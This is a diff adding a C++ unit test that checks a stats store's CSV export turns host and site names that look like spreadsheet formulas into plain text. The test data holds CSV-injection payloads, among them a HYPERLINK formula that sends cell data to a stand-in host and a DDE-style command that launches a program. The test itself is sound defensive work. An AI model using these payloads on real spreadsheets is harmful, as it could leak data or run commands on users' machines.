@@ -447,5 +447,39 @@ TEST_F(StatsStoreTest, FiguresTextAndCsv) {
               "this-hour,,8,80.0\n");
 }
 
+// A request names the host, and a spreadsheet opening the CSV runs a cell
+// that starts like a formula: such a name is written as text (an apostrophe
+// first, inside quotes), while plain numbers and other names stay as they are.
+TEST_F(StatsStoreTest, CsvNamesNeverBecomeFormulas) {
+    const struct {
+        const char* Name;
+        const char* Cell;
+    } cases[] = {
+        {"=hyperlink(\"http://evil.example/?\"&a1,\"x\")", "\"'=hyperlink(\"\"http://evil.example/?\"\"&a1,\"\"x\"\")\""},
+        {"=1+1", "\"'=1+1\""},
+        {"+cmd|' /c calc'!a0", "\"'+cmd|' /c calc'!a0\""},
+        {"-2+3", "\"'-2+3\""},
+        {"-", "\"'-\""},
+        {"@sum(a1:a9)", "\"'@sum(a1:a9)\""},
+        {"\tads.example", "\"'\tads.example\""},
+        {"\r=1", "\"'\r=1\""},
+        {"-12", "-12"},
+        {"+3.5", "+3.5"},
+        {"42", "42"},
+        {"ads.example", "ads.example"},
+        {"a=b.example", "a=b.example"},
+        {"track, inc.example", "\"track, inc.example\""},
+    };
+    for (const auto& c : cases) {
+        TStatsFigures figures;
+        figures.Total = 1;
+        figures.Hosts = {{c.Name, 1}};
+        figures.Sites = {{c.Name, 1}};
+        const std::string csv = StatsCsv(figures);
+        EXPECT_NE(csv.find("\nhost," + std::string(c.Cell) + ",1,100.0\nsite," + c.Cell + ",1,100.0\n"), std::string::npos)
+            << c.Name << "\n" << csv;
+    }
+}
+
 }  // namespace
 }  // namespace blinket
